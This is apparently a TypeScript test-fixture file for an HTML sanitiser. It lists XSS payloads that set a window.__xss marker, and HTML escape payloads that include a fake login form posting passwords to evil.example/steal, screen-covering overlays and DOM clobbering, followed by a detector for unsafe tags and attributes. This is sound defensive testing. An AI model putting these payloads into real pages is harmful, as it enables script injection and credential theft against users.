// Script-injection payloads for the sanitiser's tests (unit, component and
// browser). Each one sets window.__xss if it ever runs. Not used by the app.
export const XSS_PAYLOADS: readonly string[] = [
  '<script>window.__xss=1</script>',
  '<img src=x onerror="window.__xss=1">',
  '<img src="javascript:window.__xss=1">',
  '<p><img src="https://media.example/a.png" onload="window.__xss=1"></p>',
  '<svg onload="window.__xss=1"><circle r="1"></circle></svg>',
  '<svg><script>window.__xss=1</script></svg>',
  '<svg><a xlink:href="javascript:window.__xss=1"><text y="20">x</text></a></svg>',
  '<a href="javascript:window.__xss=1">link</a>',
  '<a href="JaVaScRiPt:window.__xss=1">link</a>',
  '<a href="&#106;avascript:window.__xss=1">link</a>',
  '<a href=" javascript:window.__xss=1">link</a>',
  '<iframe src="javascript:window.__xss=1"></iframe>',
  '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>',
  '<object data="javascript:window.__xss=1"></object>',
  '<embed src="javascript:window.__xss=1">',
  '<body onload="window.__xss=1">',
  '<details open ontoggle="window.__xss=1"><summary>x</summary></details>',
  '<video><source onerror="window.__xss=1"></video>',
  '<input autofocus onfocus="window.__xss=1">',
  '<form><button formaction="javascript:window.__xss=1">go</button></form>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=1">',
  '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>">',
  '<div style="background:url(javascript:window.__xss=1)">x</div>',
  '"><img src=x onerror=window.__xss=1>',
  '<meta http-equiv="refresh" content="0;url=javascript:window.__xss=1">',
  '<marquee onstart="window.__xss=1">x</marquee>',
  '<img src="data:image/svg+xml,%3Csvg%20onload%3Dwindow.__xss%3D1%3E">',
]

/**
 * HTML that runs no script but, drawn as it is, would restyle the app and fetch
 * outside resources, send what is typed to an outside address, shadow global
 * names or cover the screen. Outside addresses use evil.example.
 */
export const ESCAPE_PAYLOADS: readonly string[] = [
  '<p>题干</p><style>@import url(https://evil.example/x.css);body{background:url(https://evil.example/bg.png) red}.van-button{display:none}</style>',
  '<p>题干</p><svg><style>body{background:red}</style></svg>',
  '<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input type="password" name="pw"><button type="submit">提交</button></form>',
  '<p>备注<textarea>x</textarea><select><option>1</option></select><button formaction="https://evil.example/">go</button></p>',
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">系统维护中</div>',
  '<div style="color: red; position: STICKY; top: 0; z-index: 9999">置顶</div>',
  '<div style="posit\\69on:fixed;inset:0;z-index:99999;background:#fff">x</div>',
  '<div style="position:/**/fixed;inset:0;z-index:99999">x</div>',
  '<div style="--p:fixed;position:var(--p);inset:0;z-index:99999">x</div>',
  '<img name="getElementById" src="https://cdn.example/a.png"><p id="app">x</p><a id="__harness" name="location">y</a>',
]

/** Every hostile piece of HTML the tests draw. */
export const HOSTILE_HTML: readonly string[] = [...XSS_PAYLOADS, ...ESCAPE_PAYLOADS]

const ESCAPE_TAGS = new Set(['style', 'form', 'input', 'button', 'textarea', 'select'])

const BANNED_TAGS = new Set(['script', 'iframe', 'object', 'embed', 'meta', 'base', 'link', 'frame', 'frameset'])

/**
 * What in a DOM tree could run a script or load a picture from elsewhere than
 * http(s), and what server HTML could restyle, send, shadow or cover with.
 */
export function unsafeParts(root: ParentNode): string[] {
  const found: string[] = [...escapeParts(root)]
  for (const el of Array.from(root.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase()
    if (BANNED_TAGS.has(tag)) found.push(`<${tag}>`)
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      // Browsers ignore blanks and control characters inside a scheme.
      const value = Array.from(attr.value)
        .filter((c) => c.charCodeAt(0) > 0x20)
        .join('')
        .toLowerCase()
      if (name.startsWith('on')) found.push(`${tag}[${name}]`)
      if (name === 'srcdoc' || name === 'formaction') found.push(`${tag}[${name}]`)
      if (value.includes('javascript:')) found.push(`${tag}[${name}=javascript:]`)
      if (tag === 'img' && name === 'src' && !/^(https?:|\/[^/]|[a-z0-9._-]+(\/|$))/.test(value)) found.push(`img[src=${value}]`)
    }
  }
  return found
}

/**
 * Server HTML sits in rich-text boxes; outside them a widget's own controls and
 * ids are its own. A tree without such a box (sanitiser output) is all server HTML.
 */
function escapeParts(root: ParentNode): string[] {
  const found: string[] = []
  const boxes = Array.from(root.querySelectorAll('.rich-text'))
  for (const scope of boxes.length ? boxes : [root]) {
    for (const el of Array.from(scope.querySelectorAll('*'))) {
      const tag = el.tagName.toLowerCase()
      if (ESCAPE_TAGS.has(tag)) found.push(`<${tag}>`)
      for (const name of ['id', 'name']) if (el.hasAttribute(name)) found.push(`${tag}[${name}]`)
      const style = el.getAttribute('style') ?? ''
      const position = (el as HTMLElement).style?.position ?? ''
      if (/fixed|sticky/i.test(position) || /position\s*:[^;]*(fixed|sticky|var\()/i.test(style)) found.push(`${tag}[style=${style}]`)
    }
  }
  return found
}
